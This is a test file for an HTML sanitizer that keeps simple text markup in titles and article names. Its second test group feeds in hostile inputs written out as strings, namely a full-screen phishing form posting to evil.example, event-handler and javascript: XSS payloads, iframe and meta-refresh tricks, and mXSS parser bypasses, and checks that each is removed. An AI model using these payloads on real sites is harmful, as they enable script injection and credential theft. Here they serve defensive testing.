// Titles and article names keep simple text markup and nothing else: no
// attributes, links, pictures, forms, frames, styles or scripts. Sanitized with
// jsdom's window (DOMPurify under happy-dom lets handlers and scripts through).
import { describe, expect, it } from 'vitest';
import { JSDOM } from 'jsdom';
import { createRichText, RICH_TEXT_TAGS } from '../../../../src/app/services/richText.js';

/**
 * One sanitizer for all tests, built on an empty jsdom document. The cast is needed because jsdom
 * declares a window type of its own.
 */
const sanitize = createRichText(new JSDOM('').window as unknown as Window);

describe('rich text keeps simple markup', () => {
  // Each case gives the input and the exact HTML expected. Most come back unchanged. Signs in
  // plain text are escaped, except quotes, which need no escaping outside attributes. In the badly
  // nested case the parser closes the inner element first, which swaps the two end tags.
  it.each([
    ['bold and italic', 'How to <b>post</b> an <i>ad</i>', 'How to <b>post</b> an <i>ad</i>'],
    ['Khmer text', '<u>លក្ខខណ្ឌ</u>ប្រើប្រាស់', '<u>លក្ខខណ្ឌ</u>ប្រើប្រាស់'],
    [
      'paragraphs, breaks, headings and lists',
      '<h2>iPhone</h2><p>new<br>boxed</p><ol><li>64GB</li></ol><ul><li>red</li></ul>',
      '<h2>iPhone</h2><p>new<br>boxed</p><ol><li>64GB</li></ol><ul><li>red</li></ul>',
    ],
    ['small, sub, sup, span, strong, em, s', '<small>a</small><sub>2</sub><sup>3</sup><span><strong>b</strong><em>c</em><s>d</s></span>', '<small>a</small><sub>2</sub><sup>3</sup><span><strong>b</strong><em>c</em><s>d</s></span>'],
    ['plain text with signs, escaped', 'a < b & c > "d"', 'a &lt; b &amp; c &gt; "d"'],
    ['badly nested markup, repaired', '<b><i>n</b></i>', '<b><i>n</i></b>'],
    ['nothing for nothing', null, ''],
    ['nothing for an empty text', '', ''],
  ])('%s', (_name, markup, html) => {
    // The result is compared as a whole string, and null has to give an empty string as well.
    expect(sanitize(markup)).toBe(html);
  });

  it('keeps every allowed element, bare', () => {
    // Takes the tags from the module's own list, so a tag added there is tested here without a new
    // case.
    for (const tag of RICH_TEXT_TAGS) {
      // A line break has no content and no end tag, so it cannot be written like the others.
      const markup = tag === 'br' ? '<br>' : `<${tag}>x</${tag}>`;
      // The tag is passed as the message, to show which element failed inside the loop.
      expect(sanitize(markup), tag).toBe(tag === 'li' ? '<li>x</li>' : markup);
    }
  });
});

describe('rich text removes everything else', () => {
  // An element outside the list disappears in one of two ways. Forms, links, tables and custom
  // elements leave their words behind, while scripts, style sheets, svg, math, frames, templates
  // and audio take their content with them. In the first case the paragraph survives, the input
  // has no text, the button leaves "OK", and "iPhone" follows: '<p>Sign in</p>OKiPhone'.
  it.each([
    // A fake sign-in form laid over the whole screen: only its words stay.
    [
      'a full-screen sign-in form',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.example/steal" method="post"><p>Sign in</p><input type="password" name="p"><button>OK</button></form></div>iPhone',
      '<p>Sign in</p>OKiPhone',
    ],
    ['style and class on allowed elements', '<b style="font-size:90px" class="ion-hide" id="x">big</b>', '<b>big</b>'],
    ['every other attribute', '<p title="t" dir="rtl" lang="en" data-x="1" aria-label="y" tabindex="0" hidden>p</p>', '<p>p</p>'],
    ['a customized built-in element', '<b is="x-phish">b</b><i is="x-other">i</i>', '<b>b</b><i>i</i>'],
    ['a tracking picture', 'New <img src="https://tracker.example/p.gif?u=1"> phone', 'New  phone'],
    ['a picture with a handler', '<img src="x" onerror="window.__pwned=1">', ''],
    ['handlers on allowed elements', '<b onclick="window.__pwned=1" onmouseover="x()">b</b>', '<b>b</b>'],
    ['a link, keeping its text', '<a href="https://evil.example">go</a>', 'go'],
    ['a script link', '<a href="javascript:window.__pwned=1">go</a>', 'go'],
    ['a script with its code', 'Stay <b>safe</b><script>window.__pwned=1</script>', 'Stay <b>safe</b>'],
    ['a style sheet with its rules', '<style>body{display:none}</style>text', 'text'],
    ['svg with its content', '<svg onload="window.__pwned=1"><text>t</text></svg>after', 'after'],
    ['math with its content', '<math><mi>x</mi></math>m', 'm'],
    ['an iframe with its content', '<iframe srcdoc="<script>parent.__pwned=1</script>">frame</iframe>z', 'z'],
    ['a template with its content', '<template><b>x</b></template>t', 't'],
    ['video and audio', '<video><source onerror="window.__pwned=1"></video><audio src="a.mp3">a</audio>v', 'v'],
    ['object and embed', '<object data="x.swf">obj</object><embed src="x.swf">', 'obj'],
    ['base, meta and link elements', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="x.css">t', 't'],
    ['a handler on an interactive element', '<details open ontoggle="window.__pwned=1"><summary>s</summary>d</details>', 'sd'],
    ['form controls, keeping their words', '<textarea>t</textarea><select><option>o</option></select><label>l</label>', 'tol'],
    ['tables and divs', '<table><tr><td>c</td></tr></table><div>d</div>', 'cd'],
    ['custom elements', '<ion-button>buy</ion-button><my-el>x</my-el>', 'buyx'],
    ['comments', '<!-- <img src=x onerror=alert(1)> -->t', 't'],
    ['a picture hidden in noscript', '<noscript><img src="x" onerror="window.__pwned=1"></noscript>n', 'n'],
    ['a handler nested in kept markup', '<b is="x"><i><img src="x" onerror="window.__pwned=1">t</i></b>', '<b><i>t</i></b>'],
    // Parser tricks that once turned inert text back into markup.
    ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">', '<p></p>"&gt;'],
    ['mXSS through a form and math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>', ''],
  ])('%s', (_name, markup, html) => {
    // Comparing the full output also catches leftovers that a search for known bad parts would
    // miss. In the svg and style case the stray end tag becomes an empty paragraph, the style ends
    // at its first end tag, even inside the quoted id, and the picture after it is dropped. Only
    // the closing quote and the escaped sign remain as text.
    expect(sanitize(markup)).toBe(html);
  });
});
